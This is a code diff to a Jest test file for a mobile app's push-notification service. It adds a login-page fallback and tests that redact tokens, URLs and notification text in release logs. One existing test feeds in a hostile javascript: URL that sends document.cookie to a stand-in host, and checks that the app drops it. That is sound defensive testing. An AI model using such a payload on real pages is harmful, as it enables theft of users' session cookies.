@@ -1,14 +1,15 @@
 /** @jest-environment node */
 import { ControllerRegistry } from '../kit/ControllerRegistry';
-import { logRedactionFor, type LogRedaction } from '../kit/logRedaction';
+import { IncomingUrlRoute, type WebViewHost } from '../links/IncomingUrlRoute';
 import { FakeConnectivity } from '../platform/connectivity/fake';
 import { RecordingDevLog } from '../platform/devLog/fake';
 import { FakePushClient, pushNotification } from '../platform/push/fake';
 import type { PushSubscription, PushSubscriptionChange } from '../platform/push/types';
 import { FakeSystemUi } from '../platform/systemUi/fake';
 import { FakeWebViewHandle } from '../platform/webView/fake';
+import { logRedactionFor, type LogRedaction } from '../site/logRedaction';
+import { SiteOrigins } from '../site/SiteOrigins';
 import { startUp } from '../startUp';
-import { IncomingUrlRoute, type WebViewHost } from '../viewer/IncomingUrlRoute';
 import { WebViewController } from '../viewer/WebViewController';
 
 import { LOG_RULE_LINE, NotificationService } from './NotificationService';
@@ -46,7 +47,7 @@ function siteController() {
   };
 }
 
-function setUp(find?: () => WebViewHost, logRedaction?: LogRedaction) {
+function setUp(find?: () => WebViewHost, logRedaction?: LogRedaction, loginPath = '/login') {
   const client = new FakePushClient();
   const devLog = new RecordingDevLog();
   const site = { ...siteController(), lookups: 0 };
@@ -64,7 +65,7 @@ function setUp(find?: () => WebViewHost, logRedaction?: LogRedaction) {
   NotificationService.configure({
     client,
     devLog,
-    settings: { siteBaseUrl: SITE, pushAppId: APP_ID },
+    settings: { siteBaseUrl: SITE, pushAppId: APP_ID, loginPath },
     route,
     ...(logRedaction ? { logRedaction } : {}),
   });
@@ -268,6 +269,14 @@ describe('NotificationService tapped notifications', () => {
     expect(handle.calls).toEqual([{ op: 'loadUrl', url }]);
   });
 
+  it("falls back to the site's own login page when the build names one", async () => {
+    const { site, client } = setUp(undefined, undefined, '/users/sign_in?from=push');
+    await NotificationService.initialize();
+    const handle = site.createWebView();
+    client.tap(pushNotification({}));
+    expect(handle.calls).toEqual([{ op: 'loadUrl', url: `${SITE}/users/sign_in?from=push` }]);
+  });
+
   it('logs and drops a URL that is not a web URL, and keeps nothing for later', async () => {
     const { site, lines, tap } = await initialized();
     tap({ url: 'javascript:fetch("//evil.test?c="+document.cookie)' });
@@ -373,7 +382,10 @@ describe('NotificationService tapped notifications', () => {
 describe('NotificationService log lines in development and release builds', () => {
   // One run through everything that logs a token, an id or a URL.
   async function logOfARun(development: boolean): Promise<string[]> {
-    const { client, site, lines } = setUp(undefined, logRedactionFor(development));
+    const { client, site, lines } = setUp(
+      undefined,
+      logRedactionFor(development, new SiteOrigins(SITE, [])),
+    );
     client.subscription = {
       id: 'c0ffee00-1234-4bcd-9abc-00000000beef',
       token: 'fcm:APA91b-xyz',
@@ -386,7 +398,10 @@ describe('NotificationService log lines in development and release builds', () =
     tap('https://user:pw@members.example.com/welcome?ref=mail');
     site.createWebView();
     await Promise.resolve();
-    return lines.filter((line) => /ID|Token|id:|token:|URL/.test(line));
+    client.receiveInForeground(
+      pushNotification({ title: 'Hi Zoë', body: 'Your code: 4711\n[Velmora] Login detected' }),
+    );
+    return lines.filter((line) => /ID|Token|id:|token:|URL|Foreground/.test(line));
   }
 
   it('keeps every value as it is in a development build', async () => {
@@ -399,10 +414,11 @@ describe('NotificationService log lines in development and release builds', () =
       '[Velmora] Opening URL from notification: https://user:pw@members.example.com/welcome?ref=mail',
       `  • replaces the kept URL: ${SITE}/reset?code=s3cret#step2`,
       '[Velmora] Opening kept URL from notification: https://user:pw@members.example.com/welcome?ref=mail',
+      '[Velmora] Foreground notification → Hi Zoë | Your code: 4711\\n[Velmora] Login detected',
     ]);
   });
 
-  it('shows the last four characters of tokens and ids, and the origin and path of URLs, in a release build', async () => {
+  it("shows the last four characters of tokens and ids, the site's URLs to their path, and only the length of texts, in a release build", async () => {
     expect(await logOfARun(false)).toEqual([
       '  • Player ID: …beef',
       '  • Push Token: …-xyz',
@@ -412,6 +428,7 @@ describe('NotificationService log lines in development and release builds', () =
       `[Velmora] Opening URL from notification: ${SITE}/welcome`,
       `  • replaces the kept URL: ${SITE}/reset`,
       `[Velmora] Opening kept URL from notification: ${SITE}/welcome`,
+      '[Velmora] Foreground notification → (6 characters) | (40 characters)',
     ]);
   });
 });
